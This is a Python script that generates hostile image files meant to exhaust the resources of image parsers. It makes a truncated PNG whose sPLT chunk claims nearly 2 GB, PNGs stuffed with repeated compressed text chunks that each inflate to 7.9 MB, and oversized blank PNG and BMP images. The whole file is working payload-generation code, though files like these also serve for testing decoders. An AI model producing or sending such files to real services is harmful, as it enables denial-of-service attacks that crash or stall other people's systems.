"""Writes a hostile picture file: small on disk, costly to a careless reader.

usage: hostile_pictures.py KIND OUT [PICTURE.PNG] [COUNT]
  splt-claim  184 bytes: PICTURE's IHDR, then an sPLT chunk that claims
              1,936,946,035 bytes; the file ends 143 bytes into it
  ztxt        PICTURE with COUNT (default 1000) zTXt chunks after its IHDR,
              each 7.9 MB of text once inflated
  itxt        the same with compressed iTXt chunks
  big-png     a 1-bit grey PNG of 16384 x 16384 pixels, all black (33 KB)
  big-rgba    an RGBA PNG of 8192 x 8192 pixels, all clear (261 KB)
  big-bmp     a 1-bit BMP of 16384 x 16384 pixels (33 MB)
Every chunk has its right CRC; nothing here needs more than Python itself.
"""
import struct
import sys
import zlib

SIGNATURE = b"\x89PNG\r\n\x1a\n"
TEXT_BYTES = 7_900_000


def chunk(kind, data, length=None):
    length = len(data) if length is None else length
    return (struct.pack(">I", length) + kind + data +
            struct.pack(">I", zlib.crc32(kind + data) & 0xFFFFFFFF))


def split_png(path):
    """The signature and IHDR of PICTURE, and the chunks after it."""
    data = open(path, "rb").read()
    assert data[:8] == SIGNATURE and data[12:16] == b"IHDR"
    return data[:33], data[33:]


def text_bomb(picture, count, kind):
    head, rest = split_png(picture)
    text = zlib.compress(b"A" * TEXT_BYTES, 9)
    if kind == b"zTXt":
        data = b"Comment\0\0" + text  # keyword, compression method 0
    else:  # keyword, compressed, method 0, no language, no translated keyword
        data = b"Comment\0\1\0\0\0" + text
    one = chunk(kind, data)
    return head + one * count + rest


def blank_png(side, depth, colour_type, bytes_per_row):
    ihdr = struct.pack(">IIBBBBB", side, side, depth, colour_type, 0, 0, 0)
    rows = zlib.compressobj(9)
    row = b"\0" * (1 + bytes_per_row)  # filter 0, then the row
    idat = b"".join(rows.compress(row) for _ in range(side)) + rows.flush()
    return SIGNATURE + chunk(b"IHDR", ihdr) + chunk(b"IDAT", idat) + chunk(b"IEND", b"")


def big_bmp(side):
    stride = (side + 31) // 32 * 4
    table = b"\0\0\0\0" + b"\xff\xff\xff\0"
    pixels_at = 14 + 40 + len(table)
    size = pixels_at + stride * side
    head = b"BM" + struct.pack("<IHHI", size, 0, 0, pixels_at)
    info = struct.pack("<IiiHHIIiiII", 40, side, side, 1, 1, 0, stride * side, 2835, 2835, 2, 0)
    return head + info + table + b"\0" * (stride * side)


def main():
    kind, out = sys.argv[1], sys.argv[2]
    picture = sys.argv[3] if len(sys.argv) > 3 else None
    count = int(sys.argv[4]) if len(sys.argv) > 4 else 1000
    if kind == "splt-claim":
        head, _ = split_png(picture)
        data = head + struct.pack(">I", 1_936_946_035) + b"sPLT"
        data += b"x" * (184 - len(data))
    elif kind == "ztxt":
        data = text_bomb(picture, count, b"zTXt")
    elif kind == "itxt":
        data = text_bomb(picture, count, b"iTXt")
    elif kind == "big-png":
        data = blank_png(16384, 1, 0, 16384 // 8)
    elif kind == "big-rgba":
        data = blank_png(8192, 8, 6, 8192 * 4)
    elif kind == "big-bmp":
        data = big_bmp(16384)
    else:
        sys.exit("unknown kind " + kind)
    open(out, "wb").write(data)


main()
